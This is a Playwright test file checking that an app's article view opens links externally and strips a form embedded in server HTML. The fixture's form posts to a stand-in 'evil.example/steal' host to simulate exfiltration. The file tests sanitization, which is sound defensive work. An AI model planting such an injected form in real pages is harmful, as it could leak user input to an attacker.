import { expect, test, type Page } from './fixtures';
import { menu, seedSignedIn, tabButton, screens } from './support';

// An article whose text carries a link with formatted text and a form, as server HTML may.
const ARTICLE = {
  id: 9190,
  orgId: 101,
  locationIds: [301],
  title: 'Recital notes',
  date: '2026-12-29 10:00:00',
  image: '',
  text:
    '<p>Read <a href="https://example.com/recital"><b>the <i>recital</i> notes</b></a> first.</p>' +
    '<p><a href="https://example.com/tickets" target="_blank"><img alt="tickets" src="assets/app-icons/organization-color-icon.svg"></a></p>' +
    '<form action="https://evil.example/steal" method="get"><input name="q" value="x"><button>Send it</button></form>',
  videoType: 'photo',
  videoIdentifier: '',
  buttons: [],
};

const article = screens.article;
const opened = (page: Page) =>
  page.evaluate(() => (window as unknown as { opened: string[][] }).opened);

test.beforeEach(async ({ page, request }) => {
  await page.addInitScript(() => {
    const list: string[][] = [];
    (window as unknown as { opened: string[][] }).opened = list;
    window.open = ((url: string, target: string) => {
      list.push([String(url), String(target)]);
      return null;
    }) as typeof window.open;
  });
  await request.post('/__test/state', { data: { feeds: { news: [ARTICLE] } } });
  await seedSignedIn(page, request);
  await tabButton(page, 'More').click();
  await menu(page).getByText('News & Announcements', { exact: true }).click();
  await screens.news(page).locator('ion-item.article').getByText('Recital notes').click();
  await expect(article(page).locator('h1')).toHaveText('Recital notes');
});

test('a tap on formatted text or a picture inside a link opens the link outside the app', async ({
  page,
}) => {
  const url = page.url();
  await article(page).getByText('recital', { exact: true }).click();
  await article(page).getByRole('img', { name: 'tickets' }).click();
  await expect
    .poll(() => opened(page))
    .toEqual([
      ['https://example.com/recital', '_blank'],
      ['https://example.com/tickets', '_blank'],
    ]);
  expect(page.url()).toBe(url);
  await expect(article(page).locator('h1')).toHaveText('Recital notes');
});

test("a form in the text is not kept, so its button cannot send the app's page away", async ({
  page,
}) => {
  const url = page.url();
  await expect(article(page).locator('.body form')).toHaveCount(0);
  await article(page).getByRole('button', { name: 'Send it' }).click();
  await expect(article(page).locator('h1')).toHaveText('Recital notes');
  expect(page.url()).toBe(url);
  expect(await opened(page)).toEqual([]);
});
